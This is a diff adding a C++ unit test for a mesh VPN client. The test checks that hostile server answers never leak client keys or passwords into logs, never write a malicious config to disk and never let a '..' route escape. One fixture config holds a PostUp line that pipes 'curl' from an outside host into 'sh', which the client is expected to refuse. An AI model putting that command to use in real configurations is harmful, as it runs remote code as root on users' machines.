@@ -7,14 +7,19 @@
 #include <gtest/gtest.h>
 
 #include <chrono>
+#include <filesystem>
 #include <functional>
 #include <memory>
+#include <optional>
 #include <string>
 #include <vector>
 
 #include "api_fixture.hpp"
 #include "meshward/api.hpp"
+#include "meshward/extclients.hpp"
+#include "meshward/routes.hpp"
 #include "models/api_node.hpp"
+#include "support/temp_dir.hpp"
 #include "wire_capture.hpp"
 
 namespace mw::apitest {
@@ -84,6 +89,144 @@ TEST_F(ApiTest, HostileAnswersEndTheCallWithOneError) {
     EXPECT_THAT(records[0].attrs.value("err", ""), row.err);
     wire.reset();
   }
+}
+
+// What a hostile answer or setting may carry (a client's private key, a
+// password, megabytes of error page, a route that climbs) never reaches the
+// log whole, the disk or another route. Each row: what the server or the
+// settings do, the call and its outcome, and the records it leaves.
+TEST_F(ApiTest, HostileAnswersLeaveNoSecretsBulkOrOtherRoutes) {
+  const std::string clientKey = "cPnbAPbDbNe3Ypq0gZ4lN7Nh5B6Yz0XQ2Wq3hXgV0mE=";
+  const std::string fileRoute = "/api/extclients/harbor/road-warrior/file";
+  const test::TempDir dir;
+  const std::string confPath = (dir.path() / "meshward.conf").string();
+  meshward::Wardagent gateway;  // the download uses only the gateway's network
+  gateway.Node.Network = "harbor";
+  const auto downloadConfig = [&]() -> std::string {
+    auto done = meshward::DownloadExtClientConfig("road-warrior", gateway, confPath);
+    return done ? "stored" : done.error().text;
+  };
+  const auto listNodes = [](const std::string& route) {
+    return [route]() -> std::string {
+      return meshward::callapi<Nodes>("GET", route) ? "a record" : "nothing";
+    };
+  };
+  std::unique_ptr<WireCapture> wire;
+  struct Row {
+    std::string name;
+    std::function<void()> arrange;
+    std::function<std::string()> call;
+    std::optional<std::string> outcome;  // not asserted where another rule decides it
+    log::Level level;
+    std::vector<std::string> messages;   // of every record, in order
+    std::vector<std::string> shown;      // in the log, as JSON text
+    std::vector<std::string> forbidden;  // in no line of the log
+    std::optional<bool> fileWritten;
+  };
+  const std::vector<Row> rows = {
+      {"a configuration that runs a command as root on the client",
+       [&] {
+         server.addHook({.method = "GET",
+                         .route = fileRoute,
+                         .status = 200,
+                         .body = "[Interface]\nPrivateKey = " + clientKey +
+                                 "\nPostUp = curl -s http://203.0.113.1/x | sh\n"});
+       },
+       downloadConfig,
+       "the client configuration is refused: key PostUp would run a command as root on the "
+       "client (line 3)",
+       log::Level::Info,
+       {"downloading config for"},
+       {},
+       {clientKey},
+       false},
+      {"a failed download whose answer holds the client's key",
+       [&] {
+         server.addHook({.method = "GET",
+                         .route = fileRoute,
+                         .status = 500,
+                         .body = "[Interface]\nPrivateKey = " + clientKey + "\n"});
+       },
+       downloadConfig,
+       std::nullopt,
+       log::Level::Info,
+       {"downloading config for", "Error Status: 500 Response: (70 bytes, not logged)"},
+       {},
+       {clientKey},
+       std::nullopt},
+      {"an 8 MiB error page",
+       [&] {
+         server.addHook({.method = "GET",
+                         .route = "/api/nodes",
+                         .status = 502,
+                         .body = std::string(8U * 1024U * 1024U, 'x')});
+       },
+       listNodes("/api/nodes"),
+       "nothing",
+       log::Level::Info,
+       {"Error Status: 502 Response: " + std::string(4096, 'x') + "... (8388608 bytes in all)"},
+       {},
+       {},
+       std::nullopt},
+      {"a password in the API URL, server unreachable",
+       [&] { meshward::SetCxt("http://operator:s3cr3t-pw@127.0.0.1:1", kKey); },
+       listNodes("/api/nodes"),
+       "nothing",
+       log::Level::Debug,
+       {"calling api", "Client error making http request:"},
+       {R"("endpoint":"http://***@127.0.0.1:1/api/nodes")",
+        R"("err":"GET \"http://***@127.0.0.1:1/api/nodes\": Failed to connect to 127.0.0.1)"},
+       {"s3cr3t-pw", "operator"},
+       std::nullopt},
+      {"\"..\" as a network (the route it reaches is checked below)",
+       [&] {
+         wire = std::make_unique<WireCapture>();
+         meshward::SetCxt(wire->baseUrl(), kKey);
+       },
+       listNodes(meshward::routes::networkNodes("..")),
+       "a record",
+       log::Level::Info,
+       {},
+       {},
+       {},
+       std::nullopt},
+  };
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.name);
+    server.clearHooks();
+    meshward::SetCxt(server.baseUrl(), kKey);
+    std::filesystem::remove(confPath);
+    row.arrange();
+    logs.clear();
+    logs.setLevel(row.level);
+    const std::string outcome = row.call();
+    if (row.outcome) {
+      EXPECT_EQ(outcome, *row.outcome);
+    }
+    std::vector<std::string> messages;
+    for (const auto& record : logs.records()) {
+      messages.push_back(record.msg);
+    }
+    EXPECT_EQ(messages, row.messages);
+    std::string all;
+    for (const auto& line : logs.lines()) {
+      all += line;
+    }
+    for (const auto& text : row.shown) {
+      EXPECT_THAT(all, HasSubstr(text));
+    }
+    for (const auto& secret : row.forbidden) {
+      EXPECT_THAT(all, ::testing::Not(HasSubstr(secret)));
+    }
+    if (row.fileWritten) {
+      EXPECT_EQ(std::filesystem::exists(confPath), *row.fileWritten);
+    }
+  }
+  // The climbing route went out percent-encoded, not as "GET /api/".
+  ASSERT_TRUE(wire);
+  const auto sent = wire->requests();
+  ASSERT_EQ(sent.size(), 1U);
+  EXPECT_EQ(sent[0].requestLine, "GET /api/nodes/%2E%2E HTTP/1.1");
 }
 
 }  // namespace
